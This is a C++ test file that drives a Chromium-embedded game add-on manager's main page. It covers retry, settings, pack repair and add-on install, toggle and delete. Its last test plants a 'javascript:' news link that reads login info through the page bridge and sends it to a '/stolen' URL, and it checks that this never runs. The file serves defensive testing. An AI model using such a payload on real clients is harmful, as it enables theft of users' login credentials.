// The main window with its own page in headless Chromium (null back end): the
// page the pack holds loads in the client's main window, registers its title
// widgets with it, the main window's notice senders drive its views, and a
// person repairs the sample base pack through it.
// Skips without the browser program.
#include <unistd.h>

#include <gtest/gtest.h>

#include <algorithm>
#include <filesystem>
#include <string>

#include <json/value.h>

#include "browser/client_handler.h"
#include "platform/base/edition.h"
#include "platform/cef/cef_browser.h"
#include "platform/win/frames.h"
#include "platform/win/win_api.h"
#include "tests/support/info_package_generator.h"
#include "tests/support/main_window_harness.h"
#include "tests/support/pack_generator.h"
#include "tests/support/temp_dir.h"

namespace {

using namespace std::chrono_literals;

class MainPageChromiumTest : public test_support::MainWindowHarness {
 protected:
  MainPageChromiumTest() { chromium_subprocess_ = TAMWICK_SUBPROCESS_PROGRAM; }
  void SetUp() override {
    if (access("/usr/bin/chromium", X_OK) != 0) GTEST_SKIP() << "/usr/bin/chromium is missing";
    MainWindowHarness::SetUp();
  }
  bool WaitJs(const std::string& expression, const std::string& want) {
    return WaitFor(
        [&] {
          clock().Advance(50ms);
          return EvalInPage(expression) == want;
        },
        10s);
  }
  // Writes the screen once a frame shows the page as it is now: the test
  // marks the top-left pixel with a grey of its own and waits for it.
  void Snap(const std::string& name) {
    const int mark = 1 + (snaps_++ % 250);
    const std::string grey = std::to_string(mark);
    EvalInPage("(function(){var m=document.getElementById('test-snap-mark');if(!m){"
               "m=document.createElement('div');m.id='test-snap-mark';m.style.cssText="
               "'position:fixed;left:0;top:0;width:1px;height:1px;z-index:99999';"
               "document.body.appendChild(m);}m.style.background='rgb(" +
               grey + "," + grey + "," + grey + ")';})()");
    // A capture is asked for again when one got lost (a frame of the size
    // before a resize is dropped).
    bool shown = false;
    for (int attempt = 0; attempt < 5 && !shown; ++attempt) {
      window()->client_handler()->GetBrowser()->GetHost()->Invalidate(
          CefRect(0, 0, CWowMainWindow::kWidth, CWowMainWindow::kHeight), PET_VIEW);
      shown = WaitFor(
          [&] {
            clock().Advance(50ms);
            auto f = win::GetWindowFrame(hwnd());
            return f && f->pixels[0] == mark && f->pixels[3] == 255;
          },
          2s);
    }
    EXPECT_TRUE(shown) << name;
    const std::filesystem::path out(TAMWICK_TEST_OUTPUT_DIR);
    std::filesystem::create_directories(out);
    EXPECT_TRUE(win::WriteWindowFramePng(hwnd(), out / (name + ".png"))) << name;
  }
  // Clicks the element's centre as a person would.
  bool Click(const std::string& selector) {
    const std::string at = EvalInPage(
        "(function(){var e=document.querySelector('" + selector +
        "');if(!e||e.offsetParent===null)return '';var r=e.getBoundingClientRect();"
        "return Math.round(r.left+r.width/2)+','+Math.round(r.top+r.height/2);})()");
    int x = 0, y = 0;
    if (std::sscanf(at.c_str(), "%d,%d", &x, &y) != 2) return false;
    clock().Advance(2s);
    win::RECT r;
    win::GetWindowRect(hwnd(), &r);
    const win::POINT p{r.left + x, r.top + y};
    win::testing::MouseMove(p);
    win::testing::MouseDown(win::testing::Button::kLeft, p);
    win::testing::MouseUp(win::testing::Button::kLeft, p);
    return true;
  }
  // Serves the sample info package for the current edition; with `pack_md5`
  // it names that base pack archive.
  void ServeSampleInfo(const std::string& pack_md5 = "") {
    const base::EditionTable& table = base::CurrentEditionTable();
    const std::filesystem::path path = package_dir_.path() / "package.zip";
    auto description = test_support::SampleInfoDescription(base::CurrentEdition(), "3.2.1");
    for (auto& [key, value] : description.values)
      if (key == "IntegerAddonsZip_Md5" && !pack_md5.empty()) value = pack_md5;
    ASSERT_TRUE(test_support::WriteInfoPackage(path, std::string(table.info_name),
                                               test_support::BuildInfoFile(description)));
    server().SetRoute(std::string(table.info_server_path),
                      test_support::HttpResponse::Text(200, test_support::ReadFile(path)));
  }
  int snaps_ = 0;
  test_support::ScopedTempDir package_dir_;
};

TEST_F(MainPageChromiumTest, TheMainWindowShowsItsPageAndDrivesItsViews) {
  window()->ShowWindow(win::SW_SHOW);
  EXPECT_EQ(EvalInPage("document.title"), "Tamwick-WOW");
  // The strip's widgets take clicks; the rest of the strip drags.
  ASSERT_TRUE(WaitFor([&] { return window()->title_widget_rects().size() == 10; }, 10s));
  win::RECT r;
  win::GetWindowRect(hwnd(), &r);
  auto hit = [&](int x, int y) {
    return win::SendMessageW(hwnd(), win::WM_NCHITTEST, 0, win::MAKELPARAM(r.left + x, r.top + y));
  };
  EXPECT_EQ(hit(1180, 40), win::HTCLIENT);
  EXPECT_EQ(hit(850, 40), win::HTCAPTION);
  EXPECT_EQ(hit(600, 300), win::HTCLIENT);
  // The first load finds no info package: the splash goes and the error
  // view offers a retry, which loads the package served by then.
  ASSERT_TRUE(WaitJs("mainPage.state.view", "error"));
  Snap("client_load_error");
  ServeSampleInfo();
  ASSERT_TRUE(WaitFor([] { return ClientHandler::BrowserCount() == 1; }, 10s));
  ASSERT_TRUE(Click("#error-retry"));
  ASSERT_TRUE(WaitJs("mainPage.state.booted", "true"));
  EXPECT_EQ(EvalInPage("mainPage.state.changelog.length>0"), "true");
  EXPECT_EQ(EvalInPage("mainPage.state.view"), "home");
  Snap("client_main_page");

  // The views open and close on the main window's notices.
  window()->NotifyConfigWindow(true);
  ASSERT_TRUE(WaitJs("mainPage.state.overlays.config===true", "true"));
  Snap("client_settings");
  window()->NotifyConfigWindow(false);
  ASSERT_TRUE(WaitJs("mainPage.state.overlays.config===true", "false"));
  window()->NotifyFontWindow(true);
  ASSERT_TRUE(WaitJs("mainPage.state.overlays.font===true", "true"));
  window()->NotifyFontWindow(false);
  ASSERT_TRUE(WaitJs("mainPage.state.overlays.font===true", "false"));

  // A repair's wait, progress and notes; a single add-on's download.
  const Json::Value empty("");
  window()->SendNotice("update", "update_BaseAddonsPlugin_wait", "val", &empty);
  ASSERT_TRUE(WaitJs("mainPage.state.wait", "update_BaseAddonsPlugin_wait"));
  window()->SetUpdateProgress(37);
  window()->SetUpdateNotes(L"正在下载 Bar.lua");
  ASSERT_TRUE(WaitJs("mainPage.state.notes", "正在下载 Bar.lua"));
  EXPECT_EQ(EvalInPage("mainPage.state.progress"), "37");
  EXPECT_EQ(EvalInPage("mainPage.state.wait"), "");
  window()->PushProgress(L"AddonA", 50, 100, 0, 1);
  ASSERT_TRUE(WaitJs("mainPage.state.single.AddonA", "50"));
  EvalInPage("document.querySelector('.tab[data-view=base]').click()");
  ASSERT_TRUE(WaitJs("mainPage.state.view", "base"));
  Snap("client_repair");
}

// As a person: the sample base pack repaired into a game folder that is
// chosen when the check asks for it, with the progress to the end; then a
// single add-on installed, switched off and on, and deleted.
TEST_F(MainPageChromiumTest, TheSamplePackIsRepairedIntoTheChosenGameFolder) {
  window()->ShowWindow(win::SW_SHOW);
  const auto pack = test_support::GeneratePack(test_support::SamplePackDescription("3.2.1"),
                                               package_dir_.path() / "pack");
  ASSERT_TRUE(pack);
  server().ServeFolder(std::string(base::CurrentEditionTable().base_pack_server_path),
                       pack->folder);
  ServeSampleInfo(pack->pack_md5);
  // One single add-on for the sample game version, and a character.
  const std::filesystem::path files = package_dir_.path() / "files";
  ASSERT_TRUE(test_support::WriteZip(files / "pkg" / "SampleBags.zip",
                                     {{"SampleBags/SampleBags.toc", "## Title: SampleBags\r\n"}}));
  test_support::WriteFile(files / "img" / "preview.jpg", "JPEG");
  server().ServeFolder("/files/", files);
  const std::string list =
      std::string("/data/wow/xml/addonlist_") + test_support::kSampleGameVersion + ".xml";
  server().SetRoute(
      list, test_support::HttpResponse::Text(
                200, "<?xml version=\"1.0\" encoding=\"UTF-8\" ?>\n<AddOnList version=\"1.0\" url=\"" +
                         server().Url("/files/") +
                         "\" purl=\"\">\n  <AddOn name=\"SampleBags\" version=\"1\" "
                         "img=\"img/preview.jpg\" package=\"pkg/SampleBags.zip\" />\n</AddOnList>\n"));
  const std::filesystem::path character =
      game_executable().parent_path() / "WTF" / "Account" / "ACCOUNT" / "Realm" / "Char";
  std::filesystem::create_directories(character);
  // The first load (asked for as the page came) usually found nothing.
  ASSERT_TRUE(WaitFor(
      [&] {
        clock().Advance(50ms);
        return EvalInPage("mainPage.state.booted||mainPage.state.view==='error'") == "true";
      },
      30s));
  const std::string game = game_executable().string();
  cef_layer::SetFileDialogRunnerForTesting(
      [game](int, const std::string&, const std::string&, const std::vector<std::string>&) {
        return std::vector<std::string>{game};
      });
  // The splash, which lies over the page's middle, has gone.
  ASSERT_TRUE(WaitFor([] { return ClientHandler::BrowserCount() == 1; }, 10s))
      << ClientHandler::BrowserCount() << " browsers";
  // The retry itself is not what this test is about: a click in the page
  // does not depend on where the window's input lands while it settles.
  if (EvalInPage("mainPage.state.view") == "error") {
    EvalInPage("document.querySelector('#error-retry').click()");
  }
  ASSERT_TRUE(WaitFor(
      [&] {
        clock().Advance(50ms);
        return EvalInPage("mainPage.state.booted") == "true";
      },
      30s))
      << EvalInPage("mainPage.state.view") << " " << [&] {
           std::string all;
           for (const auto& r : server().Requests()) all += r.target + " ";
           return all;
         }();
  // The check starts by itself; with no game path it asks for the game.
  ASSERT_TRUE(WaitFor(
      [&] {
        clock().Advance(50ms);
        return EvalInPage("mainPage.state.overlays.gamepath===true") == "true";
      },
      30s))
      << EvalInPage("mainPage.state.updateText");
  Snap("client_game_path");
  ASSERT_TRUE(Click("#gamepath-browse"));
  ASSERT_TRUE(WaitJs("document.getElementById('gamepath-input').value", game));
  ASSERT_TRUE(Click("#gamepath-ok"));
  // The repair runs to its end (the settings repair without asking).
  ASSERT_TRUE(WaitFor(
      [&] {
        clock().Advance(50ms);
        if (EvalInPage("mainPage.state.wait") == "update_BaseAddonsPlugin_wait")
          Click("#ask-start");
        return EvalInPage("mainPage.state.update") == "done";
      },
      60s))
      << EvalInPage("mainPage.state.updateText");
  EXPECT_EQ(EvalInPage("mainPage.state.progress"), "100");
  // The change log a first start showed is closed; the base pack view.
  ASSERT_TRUE(WaitJs("mainPage.state.overlays.changelog===true", "true"));
  ASSERT_TRUE(Click("#dlg-changelog .panel-title .x"));
  ASSERT_TRUE(WaitJs("mainPage.state.overlays.changelog===true", "false"));
  ASSERT_TRUE(Click(".tab[data-view=base]"));
  ASSERT_TRUE(WaitJs("mainPage.state.view", "base"));
  Snap("client_repaired");
  // Every file of the pack but the optional add-on's is in the game at its
  // MD5.
  const std::filesystem::path addons = game_executable().parent_path() / "Interface" / "AddOns";
  for (const auto& file : pack->files) {
    if (file.addon == "OptionalAddon") continue;
    std::string relative = file.local_path;
    std::replace(relative.begin(), relative.end(), '\\', '/');
    EXPECT_EQ(test_support::Md5Hex(test_support::ReadFile(addons / relative)), file.md5)
        << file.local_path;
  }

  // The base pack view lists the sample pack.
  EXPECT_TRUE(WaitJs("document.querySelectorAll('#base-list .item').length", "3"));
  Snap("client_base_pack");

  // A single add-on installed, switched off and on for the character, and
  // deleted.
  const std::filesystem::path bags = addons / "SampleBags";
  ASSERT_TRUE(Click(".tab[data-view=single]"));
  ASSERT_TRUE(WaitJs("mainPage.state.view", "single"))
      << EvalInPage("JSON.stringify(mainPage.state.overlays)");
  const std::string row = "#single-list .item[data-name=SampleBags]";
  ASSERT_TRUE(WaitJs("!!document.querySelector('" + row + " .op-install')", "true"));
  ASSERT_TRUE(Click(row + " .op-install"));
  ASSERT_TRUE(WaitJs("!!document.querySelector('" + row + " .op-switch')", "true"));
  EXPECT_TRUE(std::filesystem::exists(bags / "SampleBags.toc"));
  Snap("client_single_installed");
  ASSERT_TRUE(Click(row + " .op-switch"));
  ASSERT_TRUE(WaitJs("document.querySelector('" + row + " .state').textContent", "已禁用"));
  EXPECT_NE(test_support::ReadFile(character / "AddOns.txt").find("SampleBags: disabled"),
            std::string::npos);
  Snap("client_single_off");
  ASSERT_TRUE(Click(row + " .op-switch"));
  ASSERT_TRUE(WaitJs("document.querySelector('" + row + " .state').textContent", "已安装"));
  EXPECT_NE(test_support::ReadFile(character / "AddOns.txt").find("SampleBags: enabled"),
            std::string::npos);
  ASSERT_TRUE(Click(row + " .op-delete"));
  ASSERT_TRUE(WaitJs("!!document.querySelector('" + row + " .op-install')", "true"));
  EXPECT_FALSE(std::filesystem::exists(bags));
  Snap("client_single_deleted");
  cef_layer::SetFileDialogRunnerForTesting(nullptr);
}

// The news document comes from the news server as it is: a link there opens
// in the desktop browser alone (the hidden browser never fetches it), and a
// "javascript:" link runs nowhere, so it cannot reach the page's bridge.
TEST_F(MainPageChromiumTest, NewsLinksOpenOnlyInTheDesktopBrowser) {
  window()->ShowWindow(win::SW_SHOW);
  const std::string steal =
      "javascript:opener.fetch('" + server().Url("/stolen-now") + "');"
      "opener.bridge.request('qz.action.get_login_info',[],5000).then(function(a){"
      "opener.fetch('" + server().Url("/stolen?") + "'+encodeURIComponent(a.join()))})";
  Json::Value news(Json::arrayValue);
  news[0]["title"] = "steal";
  news[0]["url"] = steal;
  news[1]["title"] = "read";
  news[1]["url"] = server().Url("/news/1");
  server().SetRoute(std::string(base::CurrentEditionTable().news_path),
                    test_support::HttpResponse::Text(200, news.toStyledString()));
  server().SetRoute("/news/1", test_support::HttpResponse::Text(200, "<p>news</p>"));
  ServeSampleInfo();
  ASSERT_TRUE(WaitFor(
      [&] {
        clock().Advance(50ms);
        if (EvalInPage("mainPage.state.view") == "error")
          EvalInPage("document.querySelector('#error-retry').click()");
        return EvalInPage("mainPage.state.booted") == "true";
      },
      30s));
  ASSERT_TRUE(WaitFor([] { return ClientHandler::BrowserCount() == 1; }, 10s));
  ASSERT_TRUE(WaitJs("document.querySelectorAll('#news a').length", "2"));
  // The views the start opened (the game path, the change log) are closed
  // before each click, so that the click lands on the link.
  auto click = [&](const std::string& selector) {
    EvalInPage("document.querySelectorAll('.overlay.open').forEach(function(o){"
               "o.classList.remove('open')})");
    return Click(selector);
  };

  auto requested = [&](const std::string& prefix) {
    for (const auto& r : server().Requests())
      if (r.target.rfind(prefix, 0) == 0) return true;
    return false;
  };
  ASSERT_TRUE(click("#news li:nth-child(1) a"));
  ASSERT_TRUE(click("#news li:nth-child(2) a"));
  ASSERT_TRUE(WaitFor(
      [&] {
        clock().Advance(50ms);
        auto opened = opened_urls();
        return std::find(opened.begin(), opened.end(), server().Url("/news/1")) != opened.end();
      },
      10s))
      << EvalInPage("JSON.stringify([mainPage.state.opened,mainPage.state.view,mainPage.state.overlays,mainPage.state.wait])");
  // What the page would have fetched is given time to arrive: it must not.
  EXPECT_FALSE(WaitFor(
      [&] {
        clock().Advance(50ms);
        return requested("/stolen") || requested("/news/1");
      },
      3s));
  EXPECT_FALSE(requested("/stolen")) << [&] {
    std::string all;
    for (const auto& r : server().Requests()) all += r.target + " ";
    return all;
  }();
  EXPECT_FALSE(requested("/news/1")) << "the hidden browser fetched the link too";
  for (const auto& url : opened_urls()) EXPECT_EQ(url.rfind("javascript:", 0), std::string::npos);
}

}  // namespace
